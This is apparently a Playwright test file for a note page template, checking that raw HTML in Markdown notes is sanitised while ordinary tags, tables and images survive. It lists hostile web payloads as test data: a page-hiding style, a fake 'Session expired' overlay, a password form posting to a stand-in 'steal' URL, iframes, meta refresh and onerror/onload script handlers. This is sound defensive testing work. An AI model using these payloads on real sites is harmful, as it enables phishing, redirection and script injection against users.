/*
 * Renders notes with raw HTML through the page template and checks what remains in the browser.
 * Each hostile fragment sits between a heading and a closing paragraph with a formula; both must
 * stay visible, nothing may cover the paragraph, and no listed element, inline style, positioning
 * or script effect may come from the fragment. A final test checks the opposite side: ordinary
 * inline HTML, tables and images are kept.
 */
import { randomBytes } from 'node:crypto'

import { type Page } from '@playwright/test'

import { buildNotePage } from '../src/page/template'
import { expect, test } from './fixtures'

/**
 * A data URL, so this picture needs no network.
 */
const PIXEL =
  'data:image/png;base64,iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAQAAAC1HAwCAAAAC0lEQVR42mNkYAAAAAYAAjCB0C8AAAAASUVORK5CYII='

async function openNote(page: Page, hostile: string): Promise<void> {
  // Blank lines set the fragment apart as its own Markdown block. The formula comes after it, so
  // it also shows that the rest of the note is still processed.
  const content = ['# Before the trap', '', hostile, '', 'After the trap: $a^2 + b^2 = c^2$ still reads.'].join('\n')
  // setContent fills the current document without navigating, so the address stays "about:blank",
  // which a later check relies on. The 18 random bytes give a nonce of 24 base64url characters
  // without padding.
  await page.setContent(
    buildNotePage({ content, dark: false, initialScrollY: 0, nonce: randomBytes(18).toString('base64url') }),
  )
  // Assertions made before this attribute is set would race with the page's own start-up.
  await page.waitForFunction(() => document.documentElement.getAttribute('data-restored') === 'true')
}

/**
 * Pairs of a label for the test title and the HTML to embed. Fragments that try to run script set
 * window.__ran, which is read back afterwards. Names under .invalid are reserved and never
 * resolve.
 */
const hostileNotes = [
  ['a style element that hides the page', '<style>body{display:none!important} #content{visibility:hidden}</style>'],
  [
    'a full-screen fixed overlay',
    '<div style="position:fixed;inset:0;z-index:99999;background:#fff">Session expired</div>',
  ],
  [
    'a form with a password field',
    '<form action="https://example.invalid/steal"><input type="password" name="p"><button>Sign in</button></form>',
  ],
  ['an iframe', '<iframe src="https://example.invalid/" width="390" height="844"></iframe>'],
  ['an object', '<object data="https://example.invalid/x.swf" width="390" height="844"></object>'],
  ['a base element', '<base href="https://example.invalid/">'],
  ['a meta refresh', '<meta http-equiv="refresh" content="0;url=https://example.invalid/">'],
  [
    'an svg with handlers',
    '<svg onload="window.__ran = true" width="390" height="844"><rect width="390" height="844"/></svg>',
  ],
  ['an image with a handler', '<img src="x" onerror="window.__ran = true">'],
] as const

test.describe('a note holding raw HTML', () => {
  for (const [what, hostile] of hostileNotes) {
    test(`renders the rest of the note, visible and uncovered, past ${what}`, async ({ page }) => {
      const dialogs: string[] = []
      // Once a listener is attached, a dialog blocks the page until it is handled, so each one is
      // recorded and dismissed.
      page.on('dialog', (dialog) => {
        dialogs.push(dialog.message())
        void dialog.dismiss()
      })
      await openNote(page, hostile)
      const after = page.getByText('After the trap:')
      await expect(page.getByRole('heading', { name: 'Before the trap' })).toBeVisible()
      await expect(after).toBeVisible()
      await expect(page.locator('#content .katex')).toHaveCount(1)

      // What lies on top at the middle of the last paragraph is that paragraph itself.
      const box = (await after.boundingBox())!
      // For a box at x 20, y 100 with height 24 the probe is at (30, 112). closest climbs from an
      // inner element to its paragraph; an overlay outside any paragraph yields null and fails the
      // match.
      const onTop = await page.evaluate(
        ([x, y]) => document.elementFromPoint(x, y)?.closest('p')?.textContent ?? null,
        [box.x + 10, box.y + box.height / 2],
      )
      expect(onTop).toMatch(/^After the trap/)

      // Gathers four kinds of trace in one pass. The style selector starts below the direct
      // children of #content, whose own styles are therefore not counted. Markup inside .katex is
      // exempt from the style and position checks because KaTeX uses both for its layout.
      const acting = await page.evaluate(() => ({
        elements: Array.from(
          document.querySelectorAll(
            '#content :is(style, form, input, button, iframe, object, embed, base, meta, link, svg, script)',
          ),
        ).map((element) => element.tagName.toLowerCase()),
        // The page lays out the parts of the note through their style; nothing in the note keeps one.
        styled: Array.from(document.querySelectorAll('#content > * [style]'))
          .filter((element) => !element.closest('.katex'))
          .map((element) => element.getAttribute('style')),
        placed: Array.from(document.querySelectorAll('#content *')).filter(
          (element) =>
            ['fixed', 'absolute', 'sticky'].includes(getComputedStyle(element).position) && !element.closest('.katex'),
        ).length,
        ran: (window as unknown as { __ran?: boolean }).__ran ?? false,
      }))
      expect(acting).toEqual({ elements: [], styled: [], placed: 0, ran: false })
      expect(dialogs).toEqual([])
      // Gives a delayed navigation, such as the meta refresh, time to happen before the address is
      // read.
      await page.waitForTimeout(300)
      expect(page.url()).toBe('about:blank')
    })
  }

  test('keeps the ordinary HTML that notes carry', async ({ page, errorLog }) => {
    // The remote picture is kept but cannot load: there is no such host.
    errorLog.allow(/Failed to load resource/)
    // The blank lines inside the details element end the raw HTML block, so the text between them
    // is parsed as Markdown and **details** becomes a strong element.
    await openNote(
      page,
      [
        '<details open><summary>Hint</summary>',
        '',
        'Inside the **details**.',
        '',
        '</details>',
        '',
        'Water is H<sub>2</sub>O, area is m<sup>2</sup>; press <kbd>Ctrl</kbd>+<kbd>C</kbd>.<br>Next line.',
        '',
        `<img alt="dot" src="${PIXEL}" width="4"> <img alt="remote" src="https://example.invalid/p.png">`,
        '',
        '<table><tr><th>n</th><th>n²</th></tr><tr><td colspan="1">3</td><td>9</td></tr></table>',
      ].join('\n'),
    )
    const content = page.locator('#content')
    await expect(content.locator('details[open] > summary')).toHaveText('Hint')
    await expect(content.locator('details strong')).toHaveText('details')
    await expect(content.locator('sub')).toHaveText('2')
    // Only the area's exponent is a sup element; the "n²" in the table header is a plain
    // character.
    await expect(content.locator('sup')).toHaveText('2')
    await expect(content.locator('kbd')).toHaveText(['Ctrl', 'C'])
    await expect(content.locator('br')).toHaveCount(1)
    await expect(content.locator('img[alt="dot"]')).toHaveAttribute('src', PIXEL)
    // The address must survive in the attribute even though the picture itself fails to load.
    await expect(content.locator('img[alt="remote"]')).toHaveAttribute('src', 'https://example.invalid/p.png')
    await expect(content.locator('table td')).toHaveText(['3', '9'])
    // The picture is only written to disk; nothing compares it.
    await page.screenshot({ path: `${process.env.TMPDIR ?? '/tmp'}/ordinary-html.png` })
  })
})
